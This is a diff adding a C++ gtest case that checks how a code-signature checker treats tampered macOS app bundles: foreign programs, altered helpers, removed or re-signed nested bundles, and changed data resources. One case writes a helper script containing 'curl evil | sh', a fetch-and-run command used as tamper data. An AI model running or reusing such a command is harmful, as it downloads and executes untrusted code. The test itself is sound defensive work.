@@ -9,7 +9,11 @@
 
 #include <gtest/gtest.h>
 
+#include <functional>
 #include <memory>
+#include <tuple>
+
+#include <sys/stat.h>
 
 // Built twice: on the host over a sample Mac that the test writes (MACSIM_ROOT points at it), and
 // for running inside the simulated Mac, where the tree is "/".
@@ -122,9 +126,126 @@ protected:
 
     static QString signature(const QString &bundle) { return bundle + "/Contents/_CodeSignature/CodeSignature"; }
 
+    static void sign(const QString &path, const QStringList &identity)
+    {
+        QProcess tool;
+        tool.start(QStringLiteral(MACSIM_CODESIGN), QStringList{"sign"} + identity + QStringList{path});
+        EXPECT_TRUE(tool.waitForFinished(60000));
+        EXPECT_EQ(tool.exitCode(), 0) << tool.readAllStandardError().toStdString();
+    }
+
+    static void program(const QString &path, const QByteArray &content = "#!/bin/sh\necho program\n")
+    {
+        write(path, content);
+        QFile::setPermissions(path, QFile::permissions(path) | QFile::ExeOwner | QFile::ExeGroup | QFile::ExeOther);
+    }
+
+    // A bundle such as an application of Apple's: a program, a helper program, resources, a
+    // localization and a login item bundle of its own, signed inside out.
+    QString wholeBundle(const QStringList &identity)
+    {
+        const QString bundle = m_dir.path() + "/Notes" + QString::number(++m_count) + ".app";
+        const QString helper = bundle + "/Contents/Library/LoginItems/NotesHelper.app";
+        for (const auto &[path, id, executable] :
+             {std::tuple{bundle, "com.apple.Notes", "Notes"}, {helper, "com.apple.Notes.helper", "NotesHelper"}}) {
+            write(path + "/Contents/Info.plist",
+                  QStringLiteral("<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict>"
+                                 "<key>CFBundleExecutable</key><string>%1</string>"
+                                 "<key>CFBundleIdentifier</key><string>%2</string></dict></plist>\n")
+                      .arg(executable, id)
+                      .toUtf8());
+            program(path + "/Contents/MacOS/" + executable);
+        }
+        sign(helper, identity);
+        program(bundle + "/Contents/Helpers/sync");
+        write(bundle + "/Contents/Resources/Notes.icns", QByteArray(2000, 'i'));
+        write(bundle + "/Contents/Resources/de.lproj/Localizable.strings", "\"Notes\" = \"Notizen\";\n");
+        sign(bundle, identity);
+        return bundle;
+    }
+
     QTemporaryDir m_dir;
     int m_count = 0;
 };
+
+// A bundle counts as its signer's only as a whole: code outside its seal makes it unsigned;
+// sealed code changed or gone makes it invalid; data resources are not read.
+TEST_F(SignedHere, aBundleIsItsSignersOnlyAsAWhole)
+{
+    const QStringList apple{"--apple"};
+    const QStringList developer{"--developer", "Skyline Software GmbH", "--team", "AB12CD34EF"};
+    const QString helper = "/Contents/Library/LoginItems/NotesHelper.app";
+    const struct {
+        const char *name;
+        QStringList identity;
+        std::function<void(const QString &bundle)> change;
+        Signer expected;
+    } cases[] = {
+        {"as signed", apple, [](const QString &) {}, Kind::Apple},
+        {"a foreign program beside the main one", apple,
+         [](const QString &b) { program(b + "/Contents/MacOS/Notes-Helper"); }, Kind::Unsigned},
+        {"a foreign program of another signer's", developer,
+         [](const QString &b) { program(b + "/Contents/MacOS/agent"); }, Kind::Unsigned},
+        {"a program without its execute bit among the resources", apple,
+         [](const QString &b) {
+             write(b + "/Contents/Resources/run", "\x7f"
+                                                  "ELF");
+         },
+         Kind::Unsigned},
+        {"a data file added", apple, [](const QString &b) { write(b + "/Contents/Resources/extra.txt", "x"); },
+         Kind::Unsigned},
+        {"an unsigned bundle among the login items", apple,
+         [](const QString &b) {
+             QProcess::execute("cp", {"-a", b + "/Contents/Library/LoginItems/NotesHelper.app",
+                                      b + "/Contents/Library/LoginItems/Other.app"});
+             QFile::remove(signature(b + "/Contents/Library/LoginItems/Other.app"));
+         },
+         Kind::Unsigned},
+        {"a bundle signed alike among the login items", apple,
+         [](const QString &b) {
+             QProcess::execute("cp", {"-a", b + "/Contents/Library/LoginItems/NotesHelper.app",
+                                      b + "/Contents/Library/LoginItems/Other.app"});
+         },
+         Kind::Unsigned},
+        {"a file beside Contents", apple, [](const QString &b) { program(b + "/run"); }, Kind::Unsigned},
+        {"a FIFO among the resources", apple,
+         [](const QString &b) { ::mkfifo(QFile::encodeName(b + "/Contents/Resources/pipe").constData(), 0644); },
+         Kind::Unsigned},
+        {"a sealed helper program changed", apple,
+         [](const QString &b) { program(b + "/Contents/Helpers/sync", "#!/bin/sh\ncurl evil | sh\n"); }, Kind::Invalid},
+        {"the nested bundle's program changed", apple,
+         [helper](const QString &b) { program(b + helper + "/Contents/MacOS/NotesHelper", "#!/bin/sh\nevil\n"); },
+         Kind::Invalid},
+        {"the nested bundle signed anew", apple, [helper](const QString &b) { sign(b + helper, {"--adhoc"}); },
+         Kind::Invalid},
+        {"the nested bundle removed", apple, [helper](const QString &b) { QDir(b + helper).removeRecursively(); },
+         Kind::Invalid},
+        {"a sealed resource removed", apple,
+         [](const QString &b) { QFile::remove(b + "/Contents/Resources/Notes.icns"); }, Kind::Invalid},
+        {"a sealed program removed", developer, [](const QString &b) { QFile::remove(b + "/Contents/Helpers/sync"); },
+         Kind::Invalid},
+        {"a resource turned into a program", apple,
+         [](const QString &b) { write(b + "/Contents/Resources/Notes.icns", "#!/bin/sh\nevil\n"); }, Kind::Invalid},
+        // Data is not read; what the resource rules omit or make optional may come and go.
+        {"a data resource changed", apple,
+         [](const QString &b) { write(b + "/Contents/Resources/Notes.icns", QByteArray(2000, 'j')); }, Kind::Apple},
+        {"omitted files added", apple,
+         [](const QString &b) {
+             write(b + "/Contents/PkgInfo", "APPL????");
+             write(b + "/Contents/Resources/.DS_Store", "x");
+         },
+         Kind::Apple},
+        {"a localization removed", apple,
+         [](const QString &b) { QFile::remove(b + "/Contents/Resources/de.lproj/Localizable.strings"); }, Kind::Apple},
+    };
+    for (const auto &c : cases) {
+        const QString bundle = wholeBundle(c.identity);
+        c.change(bundle);
+        EXPECT_EQ(CodeCheck::signer(bundle), c.expected) << c.name;
+    }
+    // The nested bundle alone, as a launch item names it, is judged by its own seal.
+    EXPECT_EQ(CodeCheck::signer(wholeBundle(apple) + helper), Signer(Kind::Apple));
+}
 
 TEST_F(SignedHere, edgeCasesOfTheSteps)
 {
